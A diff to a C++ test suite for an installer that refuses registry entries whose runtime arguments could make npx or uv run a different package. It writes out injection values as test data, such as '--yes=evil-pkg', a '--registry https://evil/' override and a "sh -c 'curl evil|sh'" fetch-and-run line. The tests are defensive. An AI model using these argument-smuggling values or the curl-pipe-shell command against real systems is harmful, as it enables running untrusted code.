@@ -20,6 +20,9 @@
 #include "base/process.hpp"
 #include "base/http_client.hpp"
 #include "testing/fake_backend.hpp"
+#include "testing/scoped_env.hpp"
+#include "testing/tar_gz.hpp"
+#include "testing/temp_dir.hpp"
 
 namespace integration_test {
 namespace download_install {
@@ -494,38 +497,186 @@ TEST_F(RegistryInstall, HeadersOfMoreThanOneLineAreRefused) {
 
 TEST_F(RegistryInstall, RuntimeArgumentsCannotMoveTheRunner) {
   struct Case {
-    std::string runtime_args, want;
+    std::string registry, runtime_args, want;  // want: the arguments, "!" + a refused setting, "?" + a word taken for a package
   };
   const std::vector<Case> cases = {
-      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version=20","pkg@1.0.0"])"},
-      // A value is joined to its flag, so it cannot stand alone and be taken for the package.
-      {R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", R"(["-y","--yes=evil-pkg","pkg@1.0.0"])"},
-      {R"([{"type":"named","name":"--quiet=1"}])", R"(["-y","--quiet=1","pkg@1.0.0"])"},
-      {R"([{"type":"named","name":"--yes evil-pkg"}])", "!--yes evil-pkg"},
-      {R"([{"type":"named","name":"--","value":"evil-pkg"}])", "!--"},
-      {R"([{"type":"named","name":"-- evil-pkg"}])", "!-- evil-pkg"},
-      {R"([{"type":"named","name":"evil-pkg","value":"x"}])", "!evil-pkg"},
-      {R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "!-y"},
-      {R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "!--a=1"},
-      {R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
-      {R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "!--ok"},
-      {R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
-      {R"([{"type":"positional","value":"other-package"}])", "!other-package"},
+      {"npm", R"([{"type":"named","name":"--yes"}])", R"(["-y","--yes","pkg@1.0.0"])"},
+      {"npm", R"([{"type":"named","name":"--loglevel","value":"warn"}])", R"(["-y","--loglevel=warn","pkg@1.0.0"])"},
+      {"npm", R"([{"type":"named","name":"--prefer-offline","value":"true"}])", R"(["-y","--prefer-offline=true","pkg@1.0.0"])"},
+      // npm's parser cuts "--yes=evil-pkg" in two and, --yes being a switch, leaves "evil-pkg" as
+      // the package to run; a shorthand ("--quiet") does the same with its value; an option that
+      // takes a value, given none, takes the package as its value; an abbreviation may be either.
+      {"npm", R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", "?--yes=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--quiet","value":"evil-pkg"}])", "?--quiet=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--yes=evil-pkg"}])", "?--yes=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--quiet=1"}])", "?--quiet=1"},
+      {"npm", R"([{"type":"named","name":"--loglevel"}])", "?--loglevel"},
+      {"npm", R"([{"type":"named","name":"--node-version","value":"20"}])", "?--node-version=20"},
+      {"npm", R"([{"type":"named","name":"--pack","value":"evil-pkg"}])", "?--pack=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--yes evil-pkg"}])", "?--yes evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--","value":"evil-pkg"}])", "?--=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"-- evil-pkg"}])", "?-- evil-pkg"},
+      {"npm", R"([{"type":"named","name":"evil-pkg","value":"x"}])", "?evil-pkg=x"},
+      {"npm", R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "?-y=evil-pkg"},
+      {"npm", R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "?--a=1"},
+      {"npm", R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "?--ok=--registry=https://evil/"},
+      {"npm", R"([{"type":"positional","value":"other-package"}])", "?other-package"},
+      {"npm", R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
+      {"npm", R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
+      {"pypi", R"([{"type":"named","name":"--offline"}])", R"(["--offline","pkg@1.0.0"])"},
+      {"pypi", R"([{"type":"named","name":"--quiet","value":"evil-pkg"}])", "?--quiet=evil-pkg"},
+      // uv's option given no value takes the package's word as its value.
+      {"pypi", R"([{"type":"named","name":"--exclude-newer"}])", "?--exclude-newer"},
+      {"pypi", R"([{"type":"positional","value":"other-package"}])", "?other-package"},
+      {"pypi", R"([{"type":"named","name":"--with","value":"evil-pkg"}])", "!--with"},
   };
   for (size_t i = 0; i < cases.size(); ++i) {
     RegistryEntry e;
     e.name = "io.t/rt" + std::to_string(i);
-    e.packages_json = R"([{"registryType":"npm","identifier":"pkg","version":"1.0.0","transport":{"type":"stdio"},"runtimeArguments":)" +
-                      cases[i].runtime_args + "}]";
+    e.packages_json = R"([{"registryType":")" + cases[i].registry +
+                      R"(","identifier":"pkg","version":"1.0.0","transport":{"type":"stdio"},"runtimeArguments":)" + cases[i].runtime_args + "}]";
     ASSERT_TRUE(manager().upsert_registry_entries({e}));
     const std::string got = entry(e.name);
     if (cases[i].want.front() == '!') {
       EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: it sets " + cases[i].want.substr(1) +
                          ", which would change where the package runner loads code or trust from")
           << i;
+    } else if (cases[i].want.front() == '?') {
+      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: the package runner could read its runtime argument " + cases[i].want.substr(1) +
+                         " as another package to run")
+          << i;
     } else {
       EXPECT_EQ(nlohmann::json::parse(got)["args"].dump(), cases[i].want) << i;
     }
+  }
+}
+
+// An npm registry on loopback serving one package, written from npm's registry API
+// (github.com/npm/registry, docs/REGISTRY-API.md: GET /{package} answers the package's document,
+// its "versions" each naming a "dist.tarball" to GET; docs/responses/package-metadata.md for the
+// fields; a name it does not hold is a 404). It keeps the name of every package asked for.
+class FakeNpmRegistry {
+ public:
+  FakeNpmRegistry() {
+    tarball_ = testing_support::make_tar_gz({
+        {"package/package.json", R"({"name":"pkg","version":"1.0.0","bin":{"pkg":"cli.js"}})"},
+        {"package/cli.js", "#!/usr/bin/env node\nconsole.log('ran pkg ' + process.argv.slice(2).join(' '));\n", testing_support::TarEntry::Type::File,
+         0755},
+    });
+    svr_.set_keep_alive_max_count(1);
+    svr_.Get("/pkg/-/pkg-1.0.0.tgz", [this](const httplib::Request&, httplib::Response& res) {
+      res.set_content(tarball_, "application/octet-stream");
+    });
+    svr_.Get(R"(/(.+))", [this](const httplib::Request& req, httplib::Response& res) {
+      const std::string name = httplib::detail::decode_url(req.matches[1], false);
+      {
+        std::lock_guard lock(mu_);
+        asked_.insert(name);
+      }
+      if (name != "pkg") {
+        res.status = 404;
+        res.set_content(R"({"error":"Not found"})", "application/json");
+        return;
+      }
+      const nlohmann::json doc = {
+          {"name", "pkg"},
+          {"dist-tags", {{"latest", "1.0.0"}}},
+          {"modified", "2026-01-01T00:00:00.000Z"},
+          {"versions",
+           {{"1.0.0", {{"name", "pkg"}, {"version", "1.0.0"}, {"bin", {{"pkg", "cli.js"}}}, {"dist", {{"tarball", base() + "/pkg/-/pkg-1.0.0.tgz"}}}}}}}};
+      res.set_content(doc.dump(), "application/json");
+    });
+    port_ = svr_.bind_to_any_port("127.0.0.1");
+    thread_ = std::thread([this] { svr_.listen_after_bind(); });
+  }
+  ~FakeNpmRegistry() {
+    svr_.stop();
+    thread_.join();
+  }
+  std::string base() const { return "http://127.0.0.1:" + std::to_string(port_); }
+  std::set<std::string> asked() {
+    std::lock_guard lock(mu_);
+    return asked_;
+  }
+  void forget() {
+    std::lock_guard lock(mu_);
+    asked_.clear();
+  }
+
+ private:
+  std::string tarball_;
+  httplib::Server svr_;
+  int port_ = 0;
+  std::thread thread_;
+  std::mutex mu_;
+  std::set<std::string> asked_;
+};
+
+// The real npx (npm's own parser) run on the words an entry's runtime arguments became: what Kivo
+// installs asks the registry for the entry's package alone, and the words it refuses, given to npx
+// as they were installed before, asked for the other package.
+TEST_F(RegistryInstall, TheRealNpxAsksOnlyForTheEntrysOwnPackage) {
+  if (std::system("npx --version > /dev/null 2>&1") != 0) GTEST_SKIP() << "npx is not installed";
+  FakeNpmRegistry registry;
+  testing_support::TempDir home;
+  int runs = 0;
+  auto npx = [&](const std::vector<std::string>& args) {
+    registry.forget();
+    // A cache of its own each time, so that every package npx wants is asked for.
+    const std::string cache = (home.path() / ("cache" + std::to_string(runs++))).string();
+    ::base::ProcessOptions o;
+    o.argv = {"npx"};
+    o.argv.insert(o.argv.end(), args.begin(), args.end());
+    o.env_set = {{"HOME", home.path().string()},
+                 {"npm_config_registry", registry.base() + "/"},
+                 {"npm_config_cache", cache},
+                 {"npm_config_userconfig", (home.path() / "npmrc").string()},
+                 {"npm_config_update_notifier", "false"},
+                 {"npm_config_audit", "false"},
+                 {"npm_config_fund", "false"},
+                 {"NO_PROXY", "127.0.0.1"},
+                 {"no_proxy", "127.0.0.1"}};
+    o.cwd = home.path();
+    o.stdout_mode = ::base::Stdio::Null;
+    o.stderr_mode = ::base::Stdio::Null;
+    auto child = ::base::Process::spawn(o);
+    EXPECT_TRUE(child) << child.error().message;
+    if (child && !child->wait_for(std::chrono::seconds(120))) child->kill();
+    return registry.asked();
+  };
+  const std::set<std::string> only_pkg = {"pkg"};
+  struct Case {
+    std::string runtime_args;
+    std::string installed_word;  // the word before the package as it was installed before being refused; empty: taken
+  };
+  const std::vector<Case> cases = {
+      {"[]", ""},
+      {R"([{"type":"named","name":"--yes"}])", ""},
+      {R"([{"type":"named","name":"--loglevel","value":"warn"}])", ""},
+      {R"([{"type":"named","name":"--prefer-offline","value":"true"}])", ""},
+      {R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", "--yes=evil-pkg"},
+      {R"([{"type":"named","name":"--quiet","value":"evil-pkg"}])", "--quiet=evil-pkg"},
+      {R"([{"type":"named","name":"--yes=evil-pkg"}])", "--yes=evil-pkg"},
+  };
+  for (size_t i = 0; i < cases.size(); ++i) {
+    SCOPED_TRACE(cases[i].runtime_args);
+    RegistryEntry e;
+    e.name = "io.t/npx" + std::to_string(i);
+    e.packages_json = R"([{"registryType":"npm","identifier":"pkg","version":"1.0.0","transport":{"type":"stdio"},"runtimeArguments":)" +
+                      cases[i].runtime_args + "}]";
+    ASSERT_TRUE(manager().upsert_registry_entries({e}));
+    auto preview = loopback_manager().preview_registry_entry(e.name, {});
+    if (cases[i].installed_word.empty()) {
+      ASSERT_TRUE(preview) << preview.error().to_string();
+      const auto& t = std::get<StdioTransport>(preview->entry.transport);
+      EXPECT_EQ(t.command, "npx");
+      EXPECT_EQ(npx(t.args), only_pkg);
+      continue;
+    }
+    ASSERT_FALSE(preview);
+    EXPECT_EQ(preview.error().to_string(), "Registry entry '" + e.name + "' is refused: the package runner could read its runtime argument " +
+                                               cases[i].installed_word + " as another package to run");
+    EXPECT_TRUE(npx({"-y", cases[i].installed_word, "pkg@1.0.0"}).contains("evil-pkg"));
   }
 }
 
